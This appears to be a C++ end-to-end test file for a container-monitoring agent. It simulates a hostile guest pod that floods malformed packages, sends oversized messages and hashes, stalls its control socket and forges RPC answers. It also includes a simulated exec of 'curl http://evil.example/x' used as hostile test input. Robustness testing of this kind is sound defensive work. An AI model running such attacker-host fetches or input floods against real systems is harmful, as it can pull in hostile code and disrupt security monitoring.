// A guest that abuses its channels harms nobody but itself.

#include <gmock/gmock.h>

#include "tests/e2e/Neighbour.h"
#include "tests/support/Wait.h"

namespace {

using sandbox::Channel;
using sandbox::SamplePackage;

constexpr size_t kLargestBody = 5 << 20;

// Well-framed packages of which none is usable.
std::string BadPackages() {
  std::string packages = sandbox::Package(7, "a kind that does not exist");
  packages += sandbox::Package(1, "no count");
  packages += SamplePackage("") + SamplePackage(std::string(4096, '\xFF'));
  packages += SamplePackage("wrong magic").replace(0, 4, "EVIL");
  std::vector<std::string> records = sandbox::ExecRecords({.pid = 10, .argv = {"cut"}});
  records.push_back(sandbox::ForkRecord({.pid = 10}));
  records.push_back(sandbox::ConnectRecord({.pid = 10}));
  records.push_back(sandbox::OpenRecord({.pid = 10, .path = "/cut"}));
  for (const std::string& record : records) packages += SamplePackage(record.substr(0, 16));
  // The bulk gets as far as the pod's worker, and leaves no log line that would fill the disk.
  for (int i = 0; i < 2000; ++i) packages += SamplePackage(sandbox::HeaderRecord(1, 200));
  return packages;
}

class HostileGuestTest : public NeighbourhoodTest {
 protected:
  void SetUp() override {
    Start();
    guest.files().AddContainer({.name = "web"});
    guest.files().Write(web, "/usr/bin/sh", ReadFile("/bin/sh"));
  }

  void RunGuest() {
    Require(guest.Start(node.service_addr()) && guest.WaitUntilRunning(), "the guest's probes");
  }
  // Makes the module ask the guest's agent for user names and for a hash.
  Event ReportedShell(uint32_t pid) {
    guest.Exec({.pid = pid, .ppid = 1, .argv = {"sh"}, .container_id = web, .uid = 33});
    return AwaitExec("guest", pid);
  }

  sandbox::SimulatedPod guest{node.app_dir(), {.id = "guest"}};
  const std::string web = sandbox::ContainerId("web");
};

TEST_F(HostileGuestTest, FloodsBadPackages) {
  RunGuest();
  {
    const Repeater flood([&, packages = BadPackages()] { guest.Write(Channel::kData, packages); });
    node.AwaitLog("PodMan OnEBPFData data format error!");
    node.AwaitLog("DataConsumer ProcessData body length error!");
    neighbour->ExpectEveryExecReported();
  }
  EXPECT_EQ(ReportedShell(11)["cmdline"], "sh ");
  EXPECT_THAT(node.Events("T_MSG_PROC", {{"pid", "10"}}),
              testing::Each(testing::Field(&Event::obj_id, "vexa-neighbour")));
  EXPECT_EQ(guest.Connections(Channel::kData), 1);
}

TEST_F(HostileGuestTest, AnnouncesFiveMebibytesOnEveryChannelAndStalls) {
  RunGuest();
  const std::string body(kLargestBody, 'x');
  const std::pair<Channel, std::string> messages[] = {
      {Channel::kShim, sandbox::InitMessage(body)},
      {Channel::kControl, sandbox::ResponseFrame(1, body)},
      {Channel::kData, SamplePackage(body)}};
  constexpr size_t kSentAtFirst = 1000;

  for (const auto& [channel, message] : messages) {
    ASSERT_TRUE(guest.Write(channel, message.substr(0, kSentAtFirst)));
  }
  neighbour->ExpectEveryExecReported();
  for (const auto& [channel, message] : messages) {
    ASSERT_TRUE(guest.Write(channel, message.substr(kSentAtFirst)));
  }
  EXPECT_EQ(ReportedShell(10)["cmdline"], "sh ");
  node.AwaitLog("VexaPodInstance ctrl sock has connected!");
  node.AwaitLog("VexaCtrlConnection request not found");

  guest.Write(Channel::kData, SamplePackage(body + "x").substr(0, kSentAtFirst));
  EXPECT_TRUE(WaitUntil([&] { return !guest.Connected(Channel::kData); }));
}

TEST_F(HostileGuestTest, HidesNoExecBehindALongCommandLine) {
  RunGuest();
  // Outside the container, where the shell's program is not there to be reported.
  guest.Exec({.pid = 10, .ppid = 1, .argv = {"sh", std::string(8000, '\x01')}});
  guest.Exec({.pid = 11, .ppid = 10, .argv = {"curl", "http://evil.example/x"}});

  const Event child = AwaitExec("guest", 11);
  EXPECT_EQ(child["cmdline"], "curl http://evil.example/x ");
  for (const char* name : {"pcmdline", "srv_cmd"}) {
    EXPECT_THAT(child[name], testing::StartsWith("sh \x01")) << name;
    EXPECT_LT(child[name].size(), 8003u) << name;
  }
  EXPECT_THAT(AwaitExec("guest", 10)["cmdline"], testing::StartsWith("sh \x01"));
  EXPECT_EQ(node.Exceptions("vexa_drop_msg"), 0u);
  EXPECT_GE(node.Exceptions("vexa_cut_msg"), 2u);
  neighbour->ExpectEveryExecReported();
}

TEST_F(HostileGuestTest, AnswersAHashTooLongForAnyMessage) {
  guest.agent().ForgeHashes(std::string(40000, 'a'));
  RunGuest();
  ReportedShell(10);

  const Event report = node.Await("T_MSG_BIN_INFO");
  EXPECT_EQ(report["container_inner_path"], "/usr/bin/sh");
  EXPECT_EQ(report["sha256"], "");
  EXPECT_EQ(node.Exceptions("vexa_drop_msg"), 0u);
  neighbour->ExpectEveryExecReported();
}

TEST_F(HostileGuestTest, StopsReadingItsControlSocket) {
  RunGuest();
  guest.SetReadingControl(false);

  // Each new container costs two requests for names, until the socket takes no more.
  uint32_t containers = 0;
  while (node.CountLogged("VexaCtrlConnection SendttRPCData send error") == 0) {
    ASSERT_LT(containers, 10'000);
    for (int i = 0; i < 100; ++i) {
      const std::string id = sandbox::ContainerId(std::to_string(++containers));
      guest.Exec({.pid = 10 + containers, .ppid = 1, .argv = {"true"}, .container_id = id});
    }
    node.AwaitLog("CRIClient GetContainerdInfoByID failed!", containers);
  }
  neighbour->ExpectEveryExecReported();
  EXPECT_EQ(AwaitExec("guest", 10 + containers)["username"], "N/A");
}

TEST_F(HostileGuestTest, NeverAnswersItsFirstCall) {
  guest.agent().Misbehave(sandbox::kEveryMethod, {.answers = 0});
  ASSERT_TRUE(guest.Start(node.service_addr()));

  ASSERT_TRUE(WaitUntil([&] { return guest.Connections(Channel::kControl) > 1; }, Node::kPatience));
  EXPECT_EQ(guest.Connections(Channel::kData), 0);
  EXPECT_THAT(Statuses("guest"), testing::IsEmpty());
}

TEST_F(HostileGuestTest, StopsAnsweringOnceItRuns) {
  RunGuest();
  guest.agent().Misbehave(sandbox::kEveryMethod, {.answers = 0});

  EXPECT_EQ(ReportedShell(10)["username"], "N/A");
  ASSERT_TRUE(WaitUntil([&] { return !guest.agent().Calls(sandbox::kGetProcessesInfo).empty(); }));
  guest.Stop();
  AwaitStatus("guest", "stop");
}

TEST_F(HostileGuestTest, AnswersEveryCallTwice) {
  guest.agent().Misbehave(sandbox::kEveryMethod, {.answers = 2});
  RunGuest();

  EXPECT_EQ(ReportedShell(10)["cmdline"], "sh ");
  node.Await("T_MSG_BIN_INFO");
  EXPECT_TRUE(
      WaitUntil([&] { return node.Exceptions("kata_req_lost") == guest.agent().Calls().size(); }));
  neighbour->ExpectEveryExecReported();
  EXPECT_EQ(node.Events("T_MSG_BIN_INFO").size(), 1);
  EXPECT_EQ(guest.Connections(Channel::kControl), 1);
  EXPECT_THAT(Statuses("guest"), testing::ElementsAre("start"));
}

}  // namespace
